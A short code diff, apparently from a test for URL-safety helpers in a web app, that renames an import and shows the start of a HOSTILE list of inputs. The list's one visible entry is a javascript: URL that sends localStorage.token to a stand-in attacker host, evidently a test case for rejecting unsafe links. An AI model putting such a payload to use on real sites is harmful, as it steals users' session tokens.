@@ -3,7 +3,7 @@ import {
   safeBrowserUrl,
   safeExternalUrl,
 } from '@app/modules/shared/helpers/link_opener';
-import { openExternalLink as openInBrowserTab } from '@app/modules/shared/helpers/link_opener.web';
+import { openInBrowserTab } from '@app/modules/shared/helpers/link_opener.web';
 
 const HOSTILE = [
   'javascript:fetch("https://evil.example/?t="+localStorage.token)',
